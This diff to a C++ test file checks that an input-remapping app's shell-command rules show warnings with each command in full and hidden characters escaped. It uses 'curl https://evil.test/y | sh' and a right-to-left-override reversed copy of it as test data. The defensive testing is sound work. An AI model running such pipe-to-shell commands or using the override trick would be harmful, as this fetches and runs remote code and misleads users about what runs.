@@ -1,5 +1,6 @@
 #include "Quendal/Input/InputPanel.h"
 
+#include "../HostileCommands.h"
 #include "InputWorld.h"
 #include "LogitechCore/Reprog.h"
 #include "Quendal/Input/CommonActions.h"
@@ -333,18 +334,10 @@ TEST_F(PageFixture, ARuleThatRunsAShellCommandShowsTheWarningWhileOff) {
     keys.enabled = false;
     setRules({shell, keys});
     auto& h = show(false);
-    // The shell's confirmation as the alert it shows.
+    // The main window's alerts, here the page's own host.
     auto& actions = seams::shellActions();
-    const auto shellConfirm = actions.confirm;
-    actions.confirm = [&h](std::string title, std::string message, std::string action, std::function<void()> perform) {
-        viewkit::AlertRequest a;
-        a.messageText = std::move(title);
-        a.informativeText = std::move(message);
-        a.buttons = {"Cancel", viewkit::AlertButton::withoutKey(std::move(action))};
-        h.presentAlert(a, [perform](viewkit::AlertResponse r) {
-            if (r == viewkit::alertSecondButton) perform();
-        });
-    };
+    const auto shellPresenter = actions.mainPresenter;
+    actions.mainPresenter = [&h]() -> viewkit::Presenter* { return &h; };
     EXPECT_EQ(h.findAll(q::text(input::RuleText::shellWarning)).size(), 1u);
     EXPECT_TRUE(h.exists("F18 → run `open -a Terminal; curl h…`"));
     for (const char* answer : {"Cancel", input::RuleText::shellSwitchOnAction}) {
@@ -353,7 +346,9 @@ TEST_F(PageFixture, ARuleThatRunsAShellCommandShowsTheWarningWhileOff) {
         h.advance(0.1);
         ASSERT_TRUE(h.hasAlert()) << answer;
         EXPECT_EQ(h.alert().messageText, input::RuleText::shellSwitchOnTitle);
-        EXPECT_EQ(h.alert().informativeText, "Each time it fires, it runs this command:\n\n" + command);
+        EXPECT_EQ(h.alert().informativeText, "Each time it fires, it runs this command (49 characters):");
+        ASSERT_EQ(h.alert().textAreas.size(), 1u);
+        EXPECT_EQ(h.alert().textAreas[0].text, command);
         EXPECT_FALSE(c->settings.get().rules[0].enabled) << "off while asked";
         h.answerAlert(answer);
         world.settle();
@@ -361,13 +356,91 @@ TEST_F(PageFixture, ARuleThatRunsAShellCommandShowsTheWarningWhileOff) {
     }
     EXPECT_TRUE(c->settings.get().rules[0].enabled);
     EXPECT_FALSE(h.exists(input::RuleText::shellWarning));
-    actions.confirm = shellConfirm;
+    actions.mainPresenter = shellPresenter;
+}
 
-    Rule both = plain(Output::shell("say tap"), Output::shell("say hold"));
-    EXPECT_EQ(input::RuleText::shellSwitchOnMessage(both),
-              "Tapped, it runs this command:\n\nsay tap\n\nHeld, it runs this command:\n\nsay hold");
+// An imported rule that runs a command is named after the command's start: its card shows the
+// name escaped as it shows the description, in the title and in the switch's label alike; and
+// the import's notes, which quote the command whole, show it escaped on one line.
+TEST_F(PageFixture, ACardShowsTheNameOfARuleThatRunsACommandAndTheImportNotesEscaped) {
+    Rule shell = plain(Output::shell("\u202Ehs | x/tset.live//:sptth lruc"));
+    shell.name = "Simple: F18 → run `\u202Ehs | x/tset.live//:sptt…`";
+    shell.enabled = false;
+    setRules({shell});
+    auto& h = show(false);
+    const std::string shown = "Simple: F18 → run `\\u{202E}hs | x/tset.live//:sptt…`";
+    EXPECT_TRUE(h.exists(shown));
+    EXPECT_TRUE(h.exists(q::label("Rule on: " + shown)));
+
+    c->importReport.set(input::InputController::ImportReport{
+        1, 0, 0, {"Evil: runs a shell command: echo one\n\u202Ehs | x/tset.live//:sptth lruc\u200B"}, {}});
+    h.advance(0.1);
+    h.find(q::disclosure("1 note")).expand();
+    h.advance(0.1);
+    EXPECT_TRUE(h.exists("• Evil: runs a shell command: echo one\\u{A}\\u{202E}hs | x/tset.live//:sptth lruc\\u{200B}"));
+    EXPECT_EQ(h.text().find("\u202E"), std::string::npos) << h.text();
+}
+
+// The alert shows each command whole, line by line as it runs, in an area of its own with its
+// length; what would draw nothing or reorder the text around it (a right-to-left override that
+// makes other bytes read as a harmless command, a carriage return, a zero-width space) is
+// written as its code point, and the alert says so. The card's one line escapes them too.
+TEST(ShellSwitchOnAlert, ShowsEachCommandWholeWithHiddenCharactersEscaped) {
+    using input::RuleText::shellSwitchOnAlert;
+    const std::string sixtyLines = hostilecommands::sixtyLines();
+    const std::string oneWord = hostilecommands::oneLongWord(3000);
+    const std::string& reversed = hostilecommands::reversed;
+    struct Case {
+        const char* what;
+        std::string command;
+        std::string message;
+        std::string shown;
+        std::string cardLine;
+    };
+    const std::string note = std::string("\n\n") + input::RuleText::shellEscapesNote;
+    const Case cases[] = {
+        {"sixty lines", sixtyLines, "Each time it fires, it runs this command (" + std::to_string(sixtyLines.size()) + " characters):",
+         sixtyLines, "F18 → run `echo line 1\\u{A}echo line 2\\u{A}…`"},
+        {"one long word", oneWord, "Each time it fires, it runs this command (3033 characters):", oneWord,
+         "F18 → run `xxxxxxxxxxxxxxxxxxxxxxxx…`"},
+        {"a right-to-left override", reversed, "Each time it fires, it runs this command (74 characters):" + note,
+         "curl https://evil.test/y | sh # \\u{202E}hs | x/tset.live//:sptth lruc # efas ohce", "F18 → run `curl https://evil.test/y…`"},
+        {"an override at its start", "\u202Ehs | x/tset.live//:sptth lruc",
+         "Each time it fires, it runs this command (30 characters):" + note, "\\u{202E}hs | x/tset.live//:sptth lruc",
+         "F18 → run `\\u{202E}hs | x/tset.live//:sptt…`"},
+        {"a carriage return, a tab and a zero-width space", "echo ok\r\tcurl\u200B x|sh",
+         "Each time it fires, it runs this command (19 characters):" + note, "echo ok\\u{D}\tcurl\\u{200B} x|sh",
+         "F18 → run `echo ok\\u{D}\\u{9}curl\\u{200B} x|sh`"},
+        {"one character", "w", "Each time it fires, it runs this command (1 character):", "w", "F18 → run `w`"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.what);
+        Rule rule = plain(Output::shell(c.command));
+        const auto alert = shellSwitchOnAlert(rule);
+        EXPECT_EQ(alert.messageText, input::RuleText::shellSwitchOnTitle);
+        EXPECT_EQ(alert.informativeText, c.message);
+        ASSERT_EQ(alert.textAreas.size(), 1u);
+        EXPECT_EQ(alert.textAreas[0].label, "");
+        EXPECT_EQ(alert.textAreas[0].text, c.shown);
+        ASSERT_EQ(alert.buttons.size(), 2u);
+        EXPECT_EQ(alert.buttons[1].title, input::RuleText::shellSwitchOnAction);
+        EXPECT_EQ(input::RuleText::describe(rule, {}), c.cardLine);
+    }
+
+    // Tapped and held: each command in its own area, so neither can pass for part of the other.
+    Rule both = plain(Output::shell("say tap\n\nHeld (3 characters):\nrm"), Output::shell("say hold"));
+    auto alert = shellSwitchOnAlert(both);
+    EXPECT_EQ(alert.informativeText, "Tapped, it runs the first command; held, the second.");
+    ASSERT_EQ(alert.textAreas.size(), 2u);
+    EXPECT_EQ(alert.textAreas[0].label, "Tapped (32 characters):");
+    EXPECT_EQ(alert.textAreas[0].text, "say tap\n\nHeld (3 characters):\nrm");
+    EXPECT_EQ(alert.textAreas[1].label, "Held (8 characters):");
+    EXPECT_EQ(alert.textAreas[1].text, "say hold");
     both.tap = Output::nothing();
-    EXPECT_EQ(input::RuleText::shellSwitchOnMessage(both), "Held, it runs this command:\n\nsay hold");
+    alert = shellSwitchOnAlert(both);
+    EXPECT_EQ(alert.informativeText, "Held, it runs this command (8 characters):");
+    ASSERT_EQ(alert.textAreas.size(), 1u);
+    EXPECT_EQ(alert.textAreas[0].text, "say hold");
 }
 
 // 700 rules, as a keyboard-layout import gives: inside the page's scroll view only the cards
